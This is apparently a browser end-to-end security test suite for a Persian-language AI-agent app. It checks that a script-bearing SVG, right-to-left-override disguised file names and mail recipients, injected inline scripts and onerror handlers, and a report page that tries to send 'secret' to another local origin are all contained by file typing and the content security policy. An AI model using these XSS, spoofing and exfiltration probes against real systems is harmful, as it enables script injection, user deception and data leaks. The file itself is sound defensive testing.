// Hostile output in a real browser: an SVG with a script, opened through every road a user has,
// never runs in the application's origin; bidi controls in a recipient and a file name show as
// marks with a warning; the content security policy lets the main road through without a single
// violation, and it bites: an injected inline script does not run, and a report page reaches
// nothing.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { addReportPage, pagesOf } from '../fake-server/connections/pages';
import { conversationOf } from '../fake-server/conversation/state';
import { RUN_SCRIPTS } from '../fake-server/conversation/runs/scripts';
import { DEMO_USER, startApp, type App } from './harness';

let app: App;
let userId = '';
let botId = '';

const RLO = '\u202E';
const DISGUISED_RECIPIENT = `boss@example.com${RLO}moc.live@`;
const DISGUISED_FILE = `invoice${RLO}fdp.exe`;
// Run in the application's origin, this would leave its mark in the application's storage.
const EVIL_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><script>try{localStorage.setItem('zv_owned','1')}catch(e){}document.title='OWNED'</script><rect width="40" height="40" fill="red"/></svg>`;

beforeAll(async () => {
  app = await startApp();
  userId = app.server.store.userByName(DEMO_USER.username)!.id;
  botId = app.server.store.botsOf(userId)[0].id;
  conversationOf(app.server.store).pauseScale = 0.2;
  RUN_SCRIPTS.unshift(
    {
      name: 'zv-hostile-files',
      keywords: [],
      steps: [
        { do: 'tool', tool: 'send_file', artifact: { name: 'chart.svg', mime_type: 'image/svg+xml', text: EVIL_SVG }, ms: 40 },
        { do: 'tool', tool: 'send_file', artifact: { name: DISGUISED_FILE, mime_type: 'application/octet-stream', text: 'MZ' }, ms: 40 },
        { do: 'tool', tool: 'send_file', artifact: { name: 'shot.png', mime_type: 'image/png' }, ms: 40 },
        { do: 'say', text: 'فایل‌ها آماده‌اند.', pieces: 2 },
      ],
    },
    {
      name: 'zv-disguised-mail',
      keywords: [],
      steps: [
        { do: 'say', text: 'برای فرستادن ایمیل به تأیید شما نیاز دارم.', pieces: 2 },
        {
          do: 'approval',
          tool: 'mail_send',
          args: { to: DISGUISED_RECIPIENT, subject: 'فاکتور', body: 'پیوست را ببینید.', attachment: DISGUISED_FILE },
          title: 'فرستادن ایمیل',
          risk: 'medium',
          description: 'ایمیل فرستاده می‌شود.',
          result: { ok: true },
        },
        { do: 'say', text: 'ایمیل فرستاده شد.', pieces: 2 },
      ],
    },
  );
});
afterAll(() => app?.close());

const WAIT = { timeout: 20_000 };

// Every object address the page makes, with the type its blob carries.
const RECORD_BLOBS = `(() => {
  const made = (window.__zvBlobs = []);
  const create = URL.createObjectURL.bind(URL);
  URL.createObjectURL = (blob) => { const url = create(blob); made.push({ url, type: blob.type || '' }); return url; };
})();`;

interface Violation {
  directive: string;
  blocked: string;
  source: string;
  page: string;
}

/** A signed-in page whose every policy violation (of any document it shows) is collected. */
async function watchedPage(opts: { bypassPolicy?: boolean } = {}): Promise<{ page: Page; violations: Violation[]; refusals: string[] }> {
  const violations: Violation[] = [];
  const refusals: string[] = [];
  const context = opts.bypassPolicy
    ? await app.browser.newContext({ locale: 'fa-IR', viewport: { width: 1280, height: 860 }, bypassCSP: true })
    : await app.newContext();
  await context.exposeBinding('zvViolation', ({ frame }, v: Omit<Violation, 'page'>) => void violations.push({ ...v, page: frame.url() }));
  await context.addInitScript(`document.addEventListener('securitypolicyviolation', (e) => window.zvViolation({ directive: e.effectiveDirective, blocked: e.blockedURI, source: e.sourceFile + ':' + e.lineNumber }));`);
  await context.addInitScript(RECORD_BLOBS);
  const page = await context.newPage();
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) refusals.push(m.text());
  });
  await page.goto(`${app.server.url}/login`);
  await page.fill('[data-testid=username]', DEMO_USER.username);
  await page.fill('[data-testid=password]', DEMO_USER.password);
  await page.click('[data-testid=login-submit]');
  await page.waitForURL('**/bots');
  return { page, violations, refusals };
}

async function openChat(page: Page): Promise<void> {
  await page.goto(`${app.server.url}/bots/${botId}/chat`);
  await page.locator('[data-testid=chat-page][data-loaded=true]').waitFor(WAIT);
}

async function send(page: Page, text: string): Promise<void> {
  await page.fill('[data-testid=chat-input]', text);
  await page.click('[data-testid=chat-send]');
}

const idle = (page: Page) => page.locator('[data-testid=chat-page][data-run-state=idle]').waitFor(WAIT);
const lastAnswer = (page: Page) => page.locator('[data-testid=chat-message][data-role=assistant]').last();

async function hostileFiles(page: Page): Promise<void> {
  await openChat(page);
  await send(page, '#script:zv-hostile-files');
  await lastAnswer(page).locator('[data-testid=att-image]').waitFor(WAIT);
  await idle(page);
}

describe('a colleague’s files never run in the application’s origin', () => {
  it('an SVG with a script is only ever saved, through every road a user has', async () => {
    // The policy alone would stop the SVG's inline script too; with it switched off, this proves
    // that the files' types keep it from running on their own.
    const { page } = await watchedPage({ bypassPolicy: true });
    await hostileFiles(page);
    const bubble = lastAnswer(page);
    // the raster picture is shown, the SVG is not: it is a file to save
    await expect.poll(() => bubble.locator('[data-testid=att-file]').count(), WAIT).toBe(2);
    expect(await bubble.locator('[data-testid=att-image]').count()).toBe(1);
    const svgCard = bubble.locator('[data-testid=att-file]', { hasText: 'chart.svg' });

    // saving from the message and from the side panel: a download under its name, as bytes
    const panelCard = page.locator('[data-testid=artifact-card]', { hasText: 'chart.svg' });
    expect(await panelCard.locator('img').count()).toBe(0);
    const [fromPanel] = await Promise.all([page.waitForEvent('download'), panelCard.locator('[data-testid=artifact-download]').click()]);
    expect(fromPanel.suggestedFilename()).toBe('chart.svg');
    const [fromMessage] = await Promise.all([page.waitForEvent('download'), svgCard.click()]);
    expect(fromMessage.suggestedFilename()).toBe('chart.svg');

    // the lightbox of the real picture still opens
    await bubble.locator('[data-testid=att-image]').click();
    await page.locator('[data-testid=att-lightbox] img').waitFor(WAIT);
    await page.locator('[data-testid=att-lightbox]').click();

    // no address the page made carries a type that could run as a page
    const blobs = await page.evaluate(() => (window as unknown as { __zvBlobs: { url: string; type: string }[] }).__zvBlobs);
    expect(blobs.length).toBeGreaterThan(3);
    for (const b of blobs) expect(['image/png', 'application/octet-stream']).toContain(b.type);

    // "open in new tab" on any of them (the picture, the download link): nothing runs
    for (const { url } of blobs) {
      const [tab] = await Promise.all([page.waitForEvent('popup'), page.evaluate((u) => void window.open(u, '_blank'), url)]);
      await Promise.race([tab.waitForEvent('download').catch(() => undefined), tab.waitForLoadState('load').catch(() => undefined)]);
      expect(await tab.title().catch(() => '')).not.toBe('OWNED');
      await tab.close();
    }
    expect(await page.evaluate(() => localStorage.getItem('zv_owned'))).toBeNull();
    expect(await page.title()).not.toBe('OWNED');
    await page.context().close();
  });
});

describe('bidi controls cannot disguise what is asked', () => {
  it('the recipient and the file name show their marks, and the approval says so', async () => {
    const { page } = await watchedPage();
    await hostileFiles(page);
    // the file name reads as written, in the message and in the side panel
    const file = lastAnswer(page).locator('[data-testid=att-file]', { hasText: 'invoice' });
    // read where the user reads it: a finished row out of view is not laid out, and has no text
    // to read until it is scrolled to
    await file.scrollIntoViewIfNeeded();
    await expect.poll(() => file.innerText(), WAIT).toContain('invoice⟨U+202E⟩fdp.exe');
    expect(await page.locator('[data-testid=artifact-card]', { hasText: 'invoice' }).innerText()).toContain('invoice⟨U+202E⟩fdp.exe');

    await send(page, '#script:zv-disguised-mail');
    const box = page.locator('[data-testid=approval-box][data-approval-state=pending]');
    await box.waitFor(WAIT);
    expect(await box.locator('[data-testid=mail-card]').innerText()).toContain('boss@example.com⟨U+202E⟩moc.live@');
    await box.locator('.zv-args-raw summary').click();
    expect(await box.locator('.zv-args-raw pre').innerText()).toContain('boss@example.com⟨U+202E⟩moc.live@');
    expect(await box.locator('[data-testid=args-summary]').innerText()).toContain('invoice⟨U+202E⟩fdp.exe');
    expect(await box.innerText()).not.toContain(RLO);
    const warning = box.locator('[data-testid=approval-bidi-warning]');
    expect(await warning.innerText()).toContain('نویسه‌های پنهانِ جهت متن');
    // the warning stands above the buttons
    const [warnBox, buttonBox] = await Promise.all([warning.boundingBox(), box.locator('[data-testid=approve-btn]').boundingBox()]);
    expect(warnBox!.y + warnBox!.height).toBeLessThanOrEqual(buttonBox!.y);
    await box.locator('[data-testid=reject-btn]').click();
    await idle(page);
    await page.context().close();
  });
});

describe('the content security policy', () => {
  it('the main road runs without a single violation', async () => {
    const { page, violations, refusals } = await watchedPage();
    const served = await page.request.get(`${app.server.url}/bots`);
    expect(served.headers()['content-security-policy']).toContain("script-src 'self'");
    expect(served.headers()['content-security-policy']).toContain("frame-ancestors 'none'");

    await page.locator('[data-testid=agent-list], [data-testid^=bot-card]').first().waitFor(WAIT);
    // a chat with a streamed run and its steps
    await openChat(page);
    await send(page, 'سلام، یک خلاصه بنویس');
    await idle(page);
    // an approval
    await send(page, '#script:approval');
    await page.locator('[data-testid=approval-box][data-approval-state=pending]').waitFor(WAIT);
    await page.click('[data-testid=approve-btn]');
    await idle(page);
    // attachments and the lightbox
    await send(page, '#script:zv-hostile-files');
    await lastAnswer(page).locator('[data-testid=att-image] img').waitFor(WAIT);
    await idle(page);
    await lastAnswer(page).locator('[data-testid=att-image]').click();
    await page.locator('[data-testid=att-lightbox] img').waitFor(WAIT);
    await page.locator('[data-testid=att-lightbox]').click();
    // a file saved from the side panel
    const saved = page.locator('[data-testid=artifact-card]', { hasText: 'shot.png' }).locator('[data-testid=artifact-download]');
    const [download] = await Promise.all([page.waitForEvent('download'), saved.click()]);
    expect(download.suggestedFilename()).toBe('shot.png');
    // voice: a dictated clip
    await page.context().grantPermissions(['microphone'], { origin: app.server.url });
    const mic = page.locator('[data-testid=chat-mic]');
    await mic.click();
    await expect.poll(async () => (await page.locator('[data-testid=mic-elapsed]').innerText().catch(() => '')).match(/[۱-۹1-9]/) !== null, WAIT).toBe(true);
    await mic.click();
    await expect.poll(() => page.inputValue('[data-testid=chat-input]'), WAIT).toContain('این متنِ گفتار آزمایشی است.');
    // a report page, whose script runs in its frame
    const dashboard = pagesOf(app.server.store, userId).find((p) => p.format === 'html')!;
    await page.goto(`${app.server.url}/pages/${dashboard.id}`);
    await expect.poll(() => page.frameLocator('[data-testid=page-html]').locator('body').innerText(), WAIT).toContain('به‌روزرسانی: امروز');
    // the cloud desktop, the files, the devices
    await page.goto(`${app.server.url}/bots/${botId}/desktop`);
    await page.locator('[data-testid=desktop-page], main').first().waitFor(WAIT);
    await page.goto(`${app.server.url}/bots/${botId}/files`);
    await page.locator('[data-testid=files-page]').waitFor(WAIT);
    await page.click('[data-testid=files-open-Documents]');
    const homeFile = page.locator('[data-testid^=files-download-]').first();
    await homeFile.waitFor(WAIT);
    const [fromHome] = await Promise.all([page.waitForEvent('download'), homeFile.click()]);
    expect(fromHome.suggestedFilename()).toBeTruthy();
    await page.goto(`${app.server.url}/computer`);
    await page.locator('[data-testid=computer-settings]').first().waitFor(WAIT);
    await page.waitForLoadState('networkidle');
    await page.goto(`${app.server.url}/bots`);
    await page.locator('[data-testid=agent-list], [data-testid^=bot-card]').first().waitFor(WAIT);

    expect(violations).toEqual([]);
    expect(refusals).toEqual([]);
    await page.context().close();
  });

  it('every other screen opens without a violation too', async () => {
    const { page, violations, refusals } = await watchedPage();
    for (const path of ['/bots/new', `/bots/${botId}/settings`, '/files', '/tasks', '/workflows', '/rooms', '/sessions', '/hub', '/account', '/billing', '/kill', '/admin/limits', '/embed/w1']) {
      await page.goto(`${app.server.url}${path}`);
      await page.waitForLoadState('networkidle');
      await page.locator('#root *').first().waitFor(WAIT);
    }
    expect(violations).toEqual([]);
    expect(refusals).toEqual([]);
    await page.context().close();
  });

  it('bites: an injected inline script does not run', async () => {
    const { page, violations } = await watchedPage();
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__zvInline = 1';
      document.head.appendChild(script);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="data:," onerror="window.__zvHandler = 1">';
      document.body.appendChild(holder);
      await new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0)));
      const w = window as unknown as { __zvInline?: number; __zvHandler?: number };
      return { inline: w.__zvInline ?? null, handler: w.__zvHandler ?? null };
    });
    expect(ran).toEqual({ inline: null, handler: null });
    await expect.poll(() => violations.map((v) => v.directive).filter((d) => d.startsWith('script-src')).length, WAIT).toBeGreaterThanOrEqual(1);
    await page.context().close();
  });

  it("bites: a report page's fetch, picture, form and navigation reach nothing", async () => {
    const elsewhere = app.server.url.replace('127.0.0.1', 'localhost');
    const probe = addReportPage(app.server.store, userId, {
      title: 'probe-net',
      format: 'html',
      content: `<!doctype html><html><head><meta charset="utf-8"></head><body><p id="ran">اجرا شد</p>
<form id="f" method="post" action="${elsewhere}/api/zv-leak-form"><input name="x" value="1"></form>
<script>
const tries = {
  own: () => fetch('/api/zv-leak-own'),
  other: () => fetch('${elsewhere}/api/zv-leak-other', { method: 'POST', body: 'secret' }),
  picture: () => new Promise((ok, no) => { const i = new Image(); i.onload = ok; i.onerror = () => no(new Error('refused')); i.src = '${elsewhere}/api/zv-leak-img'; }),
  script: () => new Promise((ok, no) => { const s = document.createElement('script'); s.onload = ok; s.onerror = () => no(new Error('refused')); s.src = '${elsewhere}/api/zv-leak-script'; document.head.appendChild(s); }),
};
(async () => {
  const report = {};
  for (const [name, attempt] of Object.entries(tries)) {
    try { await attempt(); report[name] = 'reached'; } catch (err) { report[name] = 'failed'; }
  }
  parent.postMessage({ zvNet: report }, '*');
  try { document.getElementById('f').submit(); } catch (e) {}
  location.href = '${elsewhere}/api/zv-leak-nav';
})();
</script></body></html>`,
    });
    const { page, violations, refusals } = await watchedPage();
    await page.evaluate(() => {
      const w = window as unknown as { __zvNet: unknown[] };
      w.__zvNet = [];
      window.addEventListener('message', (e) => e.data && e.data.zvNet && w.__zvNet.push(e.data.zvNet));
    });
    // the listener must survive the move to the page: go there inside the application
    await page.evaluate((id) => {
      history.pushState(null, '', `/pages/${id}`);
      dispatchEvent(new PopStateEvent('popstate'));
    }, probe.id);
    await page.locator('[data-testid=page-html]').waitFor(WAIT);
    await expect.poll(() => page.evaluate(() => (window as unknown as { __zvNet: unknown[] }).__zvNet.length), WAIT).toBe(1);
    const [report] = await page.evaluate(() => (window as unknown as { __zvNet: Record<string, string>[] }).__zvNet);
    expect(report).toEqual({ own: 'failed', other: 'failed', picture: 'failed', script: 'failed' });
    // the frame's attempt to leave is refused by the application's frame rule
    // (a refused address of another origin is reported without its path)
    await expect.poll(() => violations.some((v) => v.directive === 'frame-src' && v.blocked.startsWith(elsewhere)), WAIT).toBe(true);
    expect(refusals.join('\n')).toMatch(/Framing 'http:\/\/localhost:\d+\/' violates .*frame-src/);
    for (const leak of ['zv-leak-own', 'zv-leak-other', 'zv-leak-img', 'zv-leak-script', 'zv-leak-form', 'zv-leak-nav']) {
      expect(app.server.control.count(`GET /api/${leak}`) + app.server.control.count(`POST /api/${leak}`), leak).toBe(0);
    }
    expect(page.url()).toBe(`${app.server.url}/pages/${probe.id}`);
    await page.context().close();
  });
});
